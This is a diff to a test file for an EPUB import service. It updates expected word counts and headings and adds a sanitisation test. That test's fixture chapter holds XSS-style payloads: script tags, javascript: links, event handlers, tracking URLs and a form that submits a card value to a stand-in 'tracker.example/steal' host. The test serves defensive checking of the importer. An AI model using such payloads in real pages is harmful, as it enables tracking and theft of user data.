@@ -148,8 +148,8 @@ describe('importEpub: other tables of contents', () => {
     const { content, wordCount } = book.chapters[0].chapter;
     expect(content.match(/^Paragraph \d+ has exactly six words\.$/gm)).toHaveLength(300);
     expect(content).toMatch(/End\.\[\^1\]\n\n\[\^1\]: The note\.\n$/);
-    // "# Long" counts two words, as it does in an imported Markdown file.
-    expect(wordCount).toBe(2 + 300 * 6 + 1 + 3);
+    // The words shown, as in an imported Markdown file: "# Long" is one, the note's marks are none.
+    expect(wordCount).toBe(1 + 300 * 6 + 1 + 2);
   });
 
   it('gives a chapter of several pieces its notes at its end', async () => {
@@ -230,8 +230,9 @@ describe('importEpub: chapters the contents place', () => {
     expect(titles(book)).toEqual(['Opening', 'The Storm', 'Dawn', 'After']);
     expect(contents(book)).toEqual([
       'First words.\n\nStill the opening.\n',
-      '## The storm\n\nRain fell.[^1]\n\nWind dropped.\n\n[^1]: Hard.\n',
-      '## Dawn\n\nLight came.[^1]\n\n[^1]: Slowly.\n',
+      // Each part opens with its heading, which says the contents' title: it becomes that title.
+      '# The Storm\n\nRain fell.[^1]\n\nWind dropped.\n\n[^1]: Hard.\n',
+      '# Dawn\n\nLight came.[^1]\n\n[^1]: Slowly.\n',
       'Later.\n',
     ]);
     expect(book.chapters.map((row) => row.fileName)).toEqual([
@@ -425,5 +426,63 @@ describe('importEpub: refusals', () => {
       EpubImportService.importEpub(fileOf(bytes, 'x.epub'), { unpack }),
       '“x.epub” cannot be imported: it unpacks to more than 200 MB.',
     );
+  });
+});
+
+describe('importEpub: a hostile document', () => {
+  it('keeps its text and nothing that could run, load, submit or embed', async () => {
+    const book = await read({
+      version: 3,
+      images: { 'ok.png': PNG },
+      chapters: [
+        {
+          file: 'evil.xhtml',
+          tocTitle: 'Evil',
+          body: `<style>p { background: url(https://tracker.example/css.png) }</style>
+            <script>window.stolen = 'script'</script>
+            <p style="background-image: url('https://tracker.example/inline.png')" onclick="window.stolen = 'click'">Kept text.</p>
+            <p><a href="javascript:window.stolen='link'">A link</a> and <img src="javascript:alert(1)" alt="a bad picture"/></p>
+            <p><img src="ok.png" alt="fine" onerror="window.stolen = 'error'" srcset="https://tracker.example/x.png 2x"/></p>
+            <iframe src="https://tracker.example/frame.html">frame fallback</iframe>
+            <object data="https://tracker.example/flash.swf"><param name="movie" value="x"/>object fallback</object>
+            <embed src="https://tracker.example/embed.swf"/>
+            <form action="https://tracker.example/steal"><input name="card" value="secret-value"/><button formaction="https://tracker.example/b">Send</button><textarea>typed-secret</textarea></form>
+            <svg xmlns="http://www.w3.org/2000/svg"><script>window.stolen = 'svg'</script><a href="javascript:1"><text>svg text</text></a></svg>
+            <math xmlns="http://www.w3.org/1998/Math/MathML"><mi>x</mi></math>
+            <video src="https://tracker.example/v.mp4" poster="https://tracker.example/p.png">video fallback</video>
+            <p>End.</p>`,
+        },
+      ],
+    });
+    const markdown = book.chapters[0].chapter.content;
+    expect(markdown).toContain('Kept text.');
+    expect(markdown).toContain('A link and a bad picture');
+    expect(markdown).toMatch(/!\[fine\]\(ondrel-image:[\w-]+\)/);
+    expect(markdown).toContain('End.');
+    for (const trace of [
+      'script',
+      'stolen',
+      'javascript',
+      'onclick',
+      'onerror',
+      'url(',
+      'tracker',
+      'http',
+      'iframe',
+      'frame fallback',
+      'object fallback',
+      'movie',
+      'secret-value',
+      'typed-secret',
+      'Send',
+      'svg',
+      'video',
+      'style',
+      'background',
+      'srcset',
+      '<',
+    ]) {
+      expect(markdown).not.toContain(trace);
+    }
   });
 });
